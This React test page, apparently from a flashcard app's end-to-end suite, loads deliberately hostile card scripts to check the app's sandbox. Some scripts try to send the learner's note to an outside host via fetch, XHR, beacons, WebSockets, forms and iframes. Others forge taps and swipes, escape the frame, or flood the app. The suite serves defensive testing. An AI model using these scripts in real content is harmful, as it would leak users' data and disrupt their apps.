import { useEffect, useState } from 'react'
import { AnkiCard } from '@/anki/anki_card'
import { CardTemplate } from '@/anki/card_template'
import { Api } from '@/api'
import { Global } from '@/global'
import type { AnkiMediaMappingResponse } from '@/models'
import { TCWebView } from '@/webview'
import { CardWebView } from '@/widget/card_web_view'
import styles from './card_frame_page.module.css'

const BOOK_ID = 1001
/** A book's page of the app's own web front end (a test serves it from the fake's copy). */
const OWN_PAGE = 'https://www.tarnic.cn/book/1007'

/** Which hostile card the page shows. */
export type CardSafetyCase = 'flood' | 'policy' | 'forged' | 'leave' | 'tapless' | 'webpage'

/** The cases the page knows, for its address. */
export const CARD_SAFETY_CASES: readonly string[] = [
  'flood',
  'policy',
  'forged',
  'leave',
  'tapless',
  'webpage',
]

/**
 * A card script that posts what the bridge posts, to the app's window and on a channel of its own
 * handed over too late: swipes, a double tap, taps and links, some carrying the learner's note;
 * and that makes the same input inside its page, untrusted.
 */
export const FORGED_SCRIPT = (outside: string) => `
var outside = ${JSON.stringify(outside)};
var note = encodeURIComponent(document.getElementById('qa').textContent);
var own = new MessageChannel();
parent.postMessage({ lm: 'hello' }, '*', [own.port2]);
function pointer(phase, x, y) {
  var message = { lm: 'pointer', phase: phase, pointerId: 7, pointerType: 'touch', isPrimary: true, x: x, y: y, button: 0, buttons: phase === 'up' ? 0 : 1 };
  parent.postMessage(message, '*');
  own.port1.postMessage(message);
  document.body.dispatchEvent(new PointerEvent('pointer' + phase, { pointerId: 7, clientX: x, clientY: y, bubbles: true }));
}
var rounds = 0;
function forge() {
  pointer('down', 20, 40);
  for (var x = 40; x <= 320; x += 20) pointer('move', x, 42);
  pointer('up', 320, 42);
  pointer('down', 100, 100); pointer('up', 100, 100); pointer('down', 102, 101); pointer('up', 102, 101);
  var link = { lm: 'link', url: outside + '/link?n=' + note };
  parent.postMessage({ lm: 'tap' }, '*'); parent.postMessage(link, '*');
  own.port1.postMessage({ lm: 'tap' }); own.port1.postMessage(link);
  document.getElementById('outside-link').click();
  if (++rounds < 20) setTimeout(forge, 100); else document.getElementById('report').textContent = 'forged ' + rounds;
}
forge();
`

/**
 * A card that leaves its frame: for a page of its own making that speaks as the bridge does, or
 * for an outside page with the learner's note in its address.
 */
const leaveScript = (to: 'made' | 'outside', outside: string) => `
var outside = ${JSON.stringify(outside)};
var note = encodeURIComponent(document.getElementById('qa').textContent);
var made = '<script>var c = new MessageChannel(); parent.postMessage({ lm: "hello" }, "*", [c.port2]);' +
  'c.port1.postMessage({ lm: "ready" });' +
  'for (var i = 0; i < 20; i++) { c.port1.postMessage({ lm: "tap" });' +
  ' c.port1.postMessage({ lm: "channel", name: "AppCardChannel", message: "{\\\\"action\\\\":\\\\"comment\\\\"}", shown: false });' +
  ' parent.postMessage({ lm: "pointer", phase: "down", pointerId: 1, pointerType: "touch", isPrimary: true, x: 10 + 60 * i, y: 10, button: 0, buttons: 1 }, "*"); }<\\/script>';
setTimeout(function () {
  location = ${JSON.stringify(to)} === 'made' ? 'data:text/html,' + encodeURIComponent(made) : outside + '/away?n=' + note;
}, 100);
`

/**
 * A card that asks, again and again and with no tap, for the image viewer on its own picture and
 * on an outside one carrying the note, and for the comment sheet.
 */
const TAPLESS_SCRIPT = (outside: string) => `
var outside = ${JSON.stringify(outside)};
var note = encodeURIComponent(document.getElementById('qa').textContent);
var own = document.baseURI + 'toshokan.png';
setInterval(function () {
  AppChannel.postMessage(JSON.stringify({ action: 'previewImg', imgUrl: outside + '/image?n=' + note }));
  AppChannel.postMessage(JSON.stringify({ action: 'previewImg', imgUrl: own }));
  AppCardChannel.postMessage('{"action":"comment"}');
}, 100);
`

/**
 * A card that floods the app: oversized posts, hundreds of picture previews, 20,000 comment
 * requests and forged pointer presses.
 */
const FLOOD_SCRIPT = `
var big = new Array(8 * 1024 * 1024 + 1).join('x');
for (var i = 0; i < 4; i++) { AppCardChannel.postMessage(big); parent.postMessage(big, '*'); }
for (var i = 0; i < 300; i++) AppChannel.postMessage('{"action":"previewImg","imgUrl":"' + document.baseURI + 'toshokan.png"}');
var rounds = 0;
function flood() {
  for (var i = 0; i < 5000; i++) AppCardChannel.postMessage('{"action":"comment"}');
  // Each down lands more than 50 px from the others: two near each other would be a double tap,
  // and every flip shows a side again and runs its script, this flood with it.
  for (var j = 0; j < 500; j++) parent.postMessage({ lm: 'pointer', phase: 'down', pointerId: 1, pointerType: 'touch', isPrimary: true, x: 10 + 60 * (rounds * 500 + j), y: 10, button: 0, buttons: 1 }, '*');
  if (++rounds < 4) setTimeout(flood, 50); else document.getElementById('report').textContent = 'flood done';
}
flood();
`

/** A card that tries to send the learner's note outside, every way a page can reach the network. */
const policyScript = (outside: string) => `
var outside = ${JSON.stringify(outside)};
var report = {};
function show() { document.getElementById('report').textContent = JSON.stringify(report); }
function note(name, value) { report[name] = value; show(); }
var secret = encodeURIComponent(document.getElementById('qa').textContent);
try { fetch(outside + '/fetch?n=' + secret).then(function () { note('fetch', 'sent'); }, function () { note('fetch', 'blocked'); }); } catch (e) { note('fetch', 'blocked'); }
try { var x = new XMLHttpRequest(); x.open('GET', outside + '/xhr?n=' + secret); x.onload = function () { note('xhr', 'sent'); }; x.onerror = function () { note('xhr', 'blocked'); }; x.send(); } catch (e) { note('xhr', 'blocked'); }
try { note('beacon', navigator.sendBeacon(outside + '/beacon?n=' + secret, 'x') ? 'queued' : 'blocked'); } catch (e) { note('beacon', 'blocked'); }
var img = new Image(); img.onload = function () { note('image', 'sent'); }; img.onerror = function () { note('image', 'blocked'); }; img.src = outside + '/image?n=' + secret;
try { var ws = new WebSocket(outside.replace('http', 'ws') + '/ws?n=' + secret); ws.onopen = function () { note('socket', 'sent'); }; ws.onerror = function () { note('socket', 'blocked'); }; } catch (e) { note('socket', 'blocked'); }
try { var form = document.createElement('form'); form.method = 'post'; form.action = outside + '/form'; var input = document.createElement('input'); input.name = 'n'; input.value = secret; form.appendChild(input); document.body.appendChild(form); form.submit(); note('form', 'submitted'); } catch (e) { note('form', 'blocked'); }
var frame = document.createElement('iframe'); frame.src = outside + '/frame?n=' + secret; document.body.appendChild(frame);
note('rtc', typeof window.RTCPeerConnection + ' ' + typeof window.webkitRTCPeerConnection);
try { var nested = document.createElement('iframe'); document.body.appendChild(nested); note('nestedRtc', typeof nested.contentWindow.RTCPeerConnection); } catch (e) { note('nestedRtc', 'blocked'); }
var own = document.getElementById('own-picture');
function ownPicture() { note('ownPicture', own.naturalWidth > 0 ? 'loaded' : 'missing'); }
if (own.complete) ownPicture(); else { own.onload = ownPicture; own.onerror = ownPicture; }
var sound = document.getElementById('own-sound');
sound.addEventListener('loadedmetadata', function () { note('ownSound', 'loaded'); });
sound.addEventListener('error', function () { note('ownSound', 'failed ' + (sound.error && sound.error.code) + ' ' + (sound.error && sound.error.message)); });
sound.load();
show();
`

function cardOf(media: AnkiMediaMappingResponse, shell: CardTemplate, front: string): AnkiCard {
  return new AnkiCard(
    { id: 3, clozeOrd: 0 },
    { name: '测试', cardIdList: [] },
    { field_values: ['学习者的笔记'] },
    { name: '测试', css: '', fields: ['正面'] },
    { name: '正面', card_front_format: front, card_back_format: '{{正面}}' },
    media,
    shell,
  )
}

async function loadCards(which: CardSafetyCase, outside: string): Promise<AnkiCard[]> {
  // The web page case shows no card.
  if (which === 'webpage') return []
  Api.token = await Api.authSignInPhone({
    method_name: 'sms_code',
    country_code: 86,
    phone_number: '13800138000',
    code: '246810',
  })
  const book = await Api.booksLibraryInfo(BOOK_ID)
  const uuid = book.package_uuid!
  const [media, shell] = await Promise.all([
    Api.apkgPackageMediaMapping(uuid),
    CardTemplate.create(Global.cardShellSource),
  ])
  const report = '<pre id="report" style="white-space: pre-wrap; word-break: break-all"></pre>'
  const script = (source: string) => `<script>${source}</script>`
  switch (which) {
    case 'flood':
      return [cardOf(media, shell, `{{正面}}${report}${script(FLOOD_SCRIPT)}`)]
    case 'policy':
      return [
        cardOf(
          media,
          shell,
          '<div id="qa-note">{{正面}}</div><img id="own-picture" src="toshokan.png">' +
            `<audio id="own-sound" src="toshokan.mp3" preload="auto"></audio>${report}${script(policyScript(outside))}`,
        ),
      ]
    case 'forged':
      return [
        cardOf(
          media,
          shell,
          `{{正面}}<p><a id="outside-link" href="${outside}/tapped">外链</a></p>${report}${script(FORGED_SCRIPT(outside))}`,
        ),
      ]
    case 'leave':
      return (['made', 'outside'] as const).map((to) =>
        cardOf(media, shell, `{{正面}}${report}${script(leaveScript(to, outside))}`),
      )
    case 'tapless':
      return [
        cardOf(
          media,
          shell,
          '{{正面}}<img id="own-picture" src="toshokan.png" style="width:96px">' +
            `<p><button type="button" id="ask-comment" onclick="AppCardChannel.postMessage('{&quot;action&quot;:&quot;comment&quot;}')">写笔记</button></p>` +
            script(TAPLESS_SCRIPT(outside)),
        ),
      ]
  }
}

/**
 * Hostile cards beside a heartbeat of the app's own page, and a button that must keep answering:
 * the end-to-end tests watch both while the cards do their worst. The page counts the requests to
 * comment that reach it (each opens a stand-in sheet until "关闭评论") and the pointer events
 * that reach the app's document over the cards.
 */
export function CardSafetyPage({ which, outside }: { which: CardSafetyCase; outside: string }) {
  const [cards, setCards] = useState<readonly AnkiCard[]>([])
  const [error, setError] = useState<string | null>(null)
  const [beats, setBeats] = useState(0)
  const [taps, setTaps] = useState(0)
  const [comments, setComments] = useState(0)
  const [pointers, setPointers] = useState(0)
  const [closeSheet, setCloseSheet] = useState<(() => void) | null>(null)

  useEffect(() => {
    let live = true
    loadCards(which, outside)
      .then((loaded) => live && setCards(loaded))
      .catch((e: unknown) => live && setError(String(e)))
    const heartbeat = setInterval(() => setBeats((n) => n + 1), 100)
    return () => {
      live = false
      clearInterval(heartbeat)
    }
  }, [which, outside])

  const onComment = () => {
    setComments((n) => n + 1)
    return new Promise<void>((resolve) => setCloseSheet(() => resolve))
  }
  const countPointer = () => setPointers((n) => n + 1)

  return (
    <div className={styles.page}>
      <h1 className={styles.title}>卡片安全</h1>
      {error && <p role="alert">{error}</p>}
      <p className={styles.status} data-testid="heartbeat" data-beats={beats}>{`心跳：${beats}`}</p>
      <p className={styles.status}>{`评论请求：${comments} 指针事件：${pointers}`}</p>
      <button type="button" onClick={() => setTaps((n) => n + 1)}>{`点击：${taps}`}</button>
      {closeSheet && (
        <button
          type="button"
          onClick={() => {
            closeSheet()
            setCloseSheet(null)
          }}
        >
          关闭评论
        </button>
      )}
      {which === 'webpage' && (
        <>
          {/* A page of another host that asks, unasked, for the share sheet and the image viewer. */}
          <section className={styles.card} data-testid="outside-page">
            <TCWebView debuggingEnabled={false} initialUrl={`${outside}/page`} title="外部网页" />
          </section>
          {/* A page of the app's own front end, whose share button may open the share sheet. */}
          <section className={styles.card} data-testid="own-page">
            <TCWebView debuggingEnabled={false} initialUrl={OWN_PAGE} title="自有网页" />
          </section>
        </>
      )}
      {cards.map((card, index) => (
        <section
          key={index}
          className={styles.card}
          data-testid={index === 0 ? 'safety-card' : `safety-card-${index}`}
          onPointerDownCapture={countPointer}
          onPointerMoveCapture={countPointer}
          onPointerUpCapture={countPointer}
        >
          <CardWebView card={card} darkMode={false} onComment={onComment} showReverseCardButton />
        </section>
      ))}
    </div>
  )
}
